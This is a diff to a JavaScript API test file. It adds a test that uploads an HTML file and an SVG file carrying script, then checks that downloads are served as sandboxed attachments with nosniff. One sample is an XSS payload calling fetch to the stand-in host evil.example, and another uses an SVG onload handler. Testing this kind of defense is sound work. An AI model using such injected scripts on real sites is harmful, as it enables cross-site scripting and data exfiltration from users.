@@ -117,7 +117,7 @@ describe('upload', () => {
     sock.pause();
     sock.on('error', () => {});
     sock.write(
-      'POST /api/v1/uploads?name=big.bin HTTP/1.1\r\nHost: x\r\n' +
+      'POST /api/v1/uploads?name=big.bin HTTP/1.1\r\nHost: 127.0.0.1\r\n' +
         `Authorization: Bearer ${token}\r\nContent-Type: application/octet-stream\r\n` +
         `Content-Length: ${MAX_UPLOAD + 1}\r\n\r\n`,
     );
@@ -174,6 +174,19 @@ describe('download', () => {
       const denied = await s.call('GET', `/api/v1/attachments/${id}`, { token: t });
       expect([denied.status, denied.json.error.code]).toEqual([status, code]);
     }
+  });
+
+  test.each([
+    ['invoice.pdf', 'text/html', '<script>fetch("//evil.example/?" + localStorage.length)</script>'],
+    ['logo.svg', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'],
+  ])('%s uploaded as %s is served as a download that never runs as a page here', async (name, type, body) => {
+    const { id } = (await upload(`name=${name}`, Buffer.from(body), type)).json;
+    const r = await s.call('GET', `/api/v1/attachments/${id}`, { token });
+    expect(r.status).toBe(200);
+    expect(r.headers['x-content-type-options']).toBe('nosniff');
+    expect(r.headers['content-disposition']).toBe(`attachment; filename*=UTF-8''${name}`);
+    expect(r.headers['content-security-policy']).toMatch(/^sandbox(;|$)/);
+    expect(r.text).toBe(body);
   });
 
   test('a stored type that is no valid header value is served as application/octet-stream', async () => {
